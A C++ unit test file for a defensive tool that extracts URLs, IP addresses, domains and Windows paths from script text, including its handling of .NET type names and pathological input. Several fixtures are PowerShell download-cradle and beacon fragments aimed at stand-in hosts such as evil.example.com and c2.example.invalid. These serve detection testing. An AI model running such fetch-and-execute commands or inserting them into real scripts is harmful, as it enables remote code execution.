// The indicator extractor: what each rule takes, what it refuses, and the set's deduplication.
#include "tools/indicators.h"

#include <gtest/gtest.h>

#include <string>
#include <vector>

namespace amsiscan {
namespace {

struct Found {
    std::string kind;
    std::string value;
    bool operator==(const Found&) const = default;
};

std::ostream& operator<<(std::ostream& out, const Found& f) { return out << f.kind << ":" << f.value; }

std::vector<Found> Find(std::string_view text) {
    std::vector<Found> out;
    for (const IndicatorHit& hit : FindIndicators(text))
        out.push_back(Found{IndicatorKindName(hit.kind), std::string(text.substr(hit.offset, hit.length))});
    return out;
}

struct Case {
    const char* text;
    std::vector<Found> expected;
};

void Check(const std::vector<Case>& cases) {
    for (const Case& c : cases) EXPECT_EQ(Find(c.text), c.expected) << "text: " << c.text;
}

TEST(IndicatorsTest, Urls) {
    Check({
        {"iwr http://c2.example.invalid/beacon -usebasicparsing",
         {{"url", "http://c2.example.invalid/beacon"}, {"domain", "c2.example.invalid"}}},
        {"$u = 'HTTPS://Update.Example.COM/a?b=1&c=2'",
         {{"url", "HTTPS://Update.Example.COM/a?b=1&c=2"}, {"domain", "Update.Example.COM"}}},
        {"(ftp://10.1.2.3:21/x.bin).", {{"url", "ftp://10.1.2.3:21/x.bin"}, {"ipv4", "10.1.2.3"}}},
        // A closing bracket that the URL opened stays; trailing punctuation goes.
        {"see http://example.com/wiki/A_(b), then", {{"url", "http://example.com/wiki/A_(b)"}, {"domain", "example.com"}}},
        {"\"http://a.example/x\"+`http://b.example/y`",
         {{"url", "http://a.example/x"}, {"domain", "a.example"}, {"url", "http://b.example/y"}, {"domain", "b.example"}}},
        // Schemes not taken, a scheme inside a word, nothing after the slashes.
        {"file://c/x javascript:alert(1) xhttp://ab/ http:// https://'x'", {}},
    });
}

TEST(IndicatorsTest, Ipv4AddressesHaveFourValidOctets) {
    Check({
        {"connect 192.168.0.1 and 0.0.0.0 and 255.255.255.255",
         {{"ipv4", "192.168.0.1"}, {"ipv4", "0.0.0.0"}, {"ipv4", "255.255.255.255"}}},
        {"ip=8.8.8.8:53;", {{"ipv4", "8.8.8.8"}}},
        // An octet over 255, a leading zero, too few or too many parts, a version number, a
        // dotted run that is part of a name.
        {"256.1.1.1 1.2.3.04 1.2.3 1.2.3.4.5 10.0.19041.1 v1.2.3.4 1.2.3.4a", {}},
    });
}

TEST(IndicatorsTest, DomainsNeedAKnownTopLevelDomainAndAreNotDotNetNames) {
    Check({
        {"nslookup evil.example.com; ping update.contoso.ru", {{"domain", "evil.example.com"}, {"domain", "update.contoso.ru"}}},
        {"mail admin@corp.co.uk.", {{"domain", "corp.co.uk"}}},
        {"PAYLOAD.EVIL.COM", {{"domain", "PAYLOAD.EVIL.COM"}}},
        {"\\\\fs01.corp.local\\share", {{"path", "\\\\fs01.corp.local\\share"}, {"domain", "fs01.corp.local"}}},
        // .NET names, members, calls and types.
        {"new-object system.net.webclient", {}},
        {"New-Object Net.WebClient", {}},
        {"[System.Text.Encoding]::UTF8.GetString($b)", {}},
        {"$x.Invoke() ; $x.name ; $_.info", {}},
        {"New-Object IO.Compression.DeflateStream", {}},
        {"[system.net]::x ; [io.file]::readallbytes($p) ; $r.Net ; System.Net ; Foo.Name", {}},
        {"foo.bar(1) ; list.com(2)", {}},
        // Not a known top-level domain, a file in a path or a URL's path, one label only.
        {"script.ps1 install.sh payload.exe a.zip localhost", {}},
        {"http://x.org/file.info", {{"url", "http://x.org/file.info"}, {"domain", "x.org"}}},
        {"-a.com- bad-.com a..com", {{"domain", "a.com"}}},
    });
}

// What a script's raw text says is a name in code, not a host: each case as scripts write it,
// the real host beside it still found.
TEST(IndicatorsTest, NamesInCodeAreNoDomains) {
    Check({
        {"(New-Object System.Net.WebClient).DownloadString('http://evil.example.com/a')",
         {{"url", "http://evil.example.com/a"}, {"domain", "evil.example.com"}}},
        {"$t = [System.IO.File]::ReadAllText($p) ; [IO.File]::WriteAllBytes($p, $b)", {}},
        {"sYsTeM.nEt.WeBcLiEnT ; SYSTEM.NET.WEBCLIENT ; System.Net.WebClient", {}},
        // Scoped variables and drives, escaped words, members of the object at hand.
        {"$env:computername.name ; ${env:userdomain}.info ; $script:cfg.host ; $using:x.co", {}},
        {"io.fi`le ; n`et.webcl`ient.co ; `io.info", {}},
        {"this.host = host; this.name = name;", {}},
        // Members and SQL columns named name or int; version strings.
        {"SELECT t.name, c.name FROM sys.tables t ; $user.name ; x.int", {}},
        {"version = '1.2.3.dev' ; v = 1.0.cc", {}},
        {"[Net.ServicePointManager]::SecurityProtocol = [Net.SecurityProtocolType]::Tls12", {}},
        {"Microsoft.PowerShell.Utility\\Invoke-Expression $c", {}},
        // Hosts next to such names: a scope that is no variable's, a numbered host.
        {"nslookup c2:evil.example.net ; ping 163.com", {{"domain", "evil.example.net"}, {"domain", "163.com"}}},
        {"Get-ADUser -Server dc01.corp.local", {{"domain", "dc01.corp.local"}}},
    });
}

TEST(IndicatorsTest, WindowsAndUncPaths) {
    Check({
        {"$logdir = 'C:\\ProgramData\\Contoso\\Logs'", {{"path", "C:\\ProgramData\\Contoso\\Logs"}}},
        // Inside quotes a path takes blanks; bare it stops at one.
        {"start \"C:\\Program Files (x86)\\App\\a.exe\" -x", {{"path", "C:\\Program Files (x86)\\App\\a.exe"}}},
        {"copy C:\\temp\\a.txt D:\\b.txt", {{"path", "C:\\temp\\a.txt"}, {"path", "D:\\b.txt"}}},
        {"(c:\\x\\y).", {{"path", "c:\\x\\y"}}},
        {"\\\\10.0.0.5\\c$\\windows", {{"path", "\\\\10.0.0.5\\c$\\windows"}, {"ipv4", "10.0.0.5"}}},
        {"%APPDATA%\\x.exe $env:TEMP\\y.ps1 $ENV:ProgramFiles\\z",
         {{"path", "%APPDATA%\\x.exe"}, {"path", "$env:TEMP\\y.ps1"}, {"path", "$ENV:ProgramFiles\\z"}}},
        // A drive letter inside a word, a bare root, regular-expression escapes, an escaped UNC.
        {"abc:\\x C:\\ '\\\\d+\\\\' \\\\\\x", {}},
    });
}

TEST(IndicatorsTest, HostileInputStaysLinearAndBounded) {
    // Long runs of the bytes every rule looks at; a quadratic rule would take minutes here.
    std::string text = "http://a" + std::string(1 << 20, ')') + " C:\\" + std::string(1 << 20, ')') + " " +
                       std::string(1 << 20, '.') + std::string(1 << 19, '\\') + "%" + std::string(1 << 19, 'a');
    std::vector<IndicatorHit> hits = FindIndicators(text);
    ASSERT_EQ(hits.size(), 1u);
    EXPECT_EQ(hits[0].kind, IndicatorKind::kUrl);
    EXPECT_EQ(hits[0].length, 8u);
}

TEST(IndicatorsTest, SetKeepsFirstAppearancePerViewAndFoldsCase) {
    IndicatorSet set(3);
    set.Add("content", "iwr HTTP://EXAMPLE.COM/A ; iwr http://example.com/A ; iwr http://example.com/a");
    set.Add("deep", "x http://example.com/A y 1.2.3.4 z C:\\a D:\\b");
    const std::vector<Indicator>& items = set.Items();
    ASSERT_EQ(items.size(), 3u);
    // The URL: scheme and host fold, the path does not; first seen in content at 4, twice there.
    EXPECT_EQ(items[0].kind, IndicatorKind::kUrl);
    EXPECT_EQ(items[0].value, "HTTP://EXAMPLE.COM/A");
    ASSERT_EQ(items[0].places.size(), 2u);
    EXPECT_EQ(items[0].places[0].view, "content");
    EXPECT_EQ(items[0].places[0].offset, 4u);
    EXPECT_EQ(items[0].places[0].count, 2u);
    EXPECT_EQ(items[0].places[1].view, "deep");
    EXPECT_EQ(items[0].places[1].offset, 2u);
    EXPECT_EQ(items[1].kind, IndicatorKind::kDomain);
    EXPECT_EQ(items[1].places[0].count, 3u);
    EXPECT_EQ(items[2].value, "http://example.com/a");
    // The cap: the address and both paths were new and are only counted.
    EXPECT_EQ(set.Dropped(), 3u);
}

}  // namespace
}  // namespace amsiscan
